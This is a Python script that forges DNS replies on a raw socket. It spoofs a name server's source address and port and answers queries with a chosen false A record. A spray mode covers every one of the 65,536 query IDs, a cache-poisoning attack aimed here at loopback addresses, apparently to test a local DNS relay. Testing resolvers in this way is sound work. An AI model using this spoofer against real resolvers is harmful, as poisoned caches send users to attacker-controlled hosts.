#!/usr/bin/python3
"""Forged replies to the relay's queries, sent on a raw socket with a source address and port of
the forger's choosing (the name server's own, 127.0.0.2 port 53, among them) to 127.0.0.1. Each
reply answers its question with an A record of FALSE_ANSWER. The lines of FILE say what to send:

    one SOURCE SOURCE_PORT PORT ID NAME TYPE CLASS    a reply with that id and question
    spray SOURCE SOURCE_PORT PORT NAME [SKIP_ID]      the same with every id (but SKIP_ID)

Prints "sent <count>" when done.

usage: spoofer.py FILE FALSE_ANSWER
"""
import socket
import struct
import sys

from dnslib import CLASS, QTYPE, RR, A, DNSHeader, DNSQuestion, DNSRecord


def reply(query_id, name, qtype, qclass, false_answer):
    record = DNSRecord(DNSHeader(id=query_id, qr=1, aa=1, ra=1),
                       q=DNSQuestion(name, getattr(QTYPE, qtype), getattr(CLASS, qclass)))
    record.add_answer(RR(name, QTYPE.A, rdata=A(false_answer), ttl=3600))
    return bytearray(record.pack())


def datagram(source, source_port, port, payload):
    udp = struct.pack("!HHHH", source_port, port, 8 + len(payload), 0) + bytes(payload)
    # The kernel fills in the header's checksum; a UDP checksum of 0 means none.
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
                     socket.inet_aton(source), socket.inet_aton("127.0.0.1"))
    return ip + udp


def main():
    path, false_answer = sys.argv[1], sys.argv[2]
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    raw.setsockopt(socket.IPPROTO_IP, socket.IP_HDRINCL, 1)
    sent = 0

    def send(packet):
        nonlocal sent
        try:
            raw.sendto(packet, ("127.0.0.1", 0))
        except (BlockingIOError, ConnectionRefusedError):
            pass
        sent += 1

    with open(path) as lines:
        for line in lines:
            words = line.split()
            if not words:
                continue
            if words[0] == "one":
                source, source_port, port, query_id, name, qtype, qclass = words[1:8]
                send(datagram(source, int(source_port), int(port),
                              reply(int(query_id), name, qtype, qclass, false_answer)))
            elif words[0] == "spray":
                source, source_port, port, name = words[1:5]
                skip = int(words[5]) if len(words) > 5 else -1
                payload = reply(0, name, "A", "IN", false_answer)
                for query_id in range(65536):
                    if query_id == skip:
                        continue
                    payload[0], payload[1] = query_id >> 8, query_id & 0xFF
                    send(datagram(source, int(source_port), int(port), payload))
    print("sent %d" % sent, flush=True)
    return 0


if __name__ == "__main__":
    sys.exit(main())
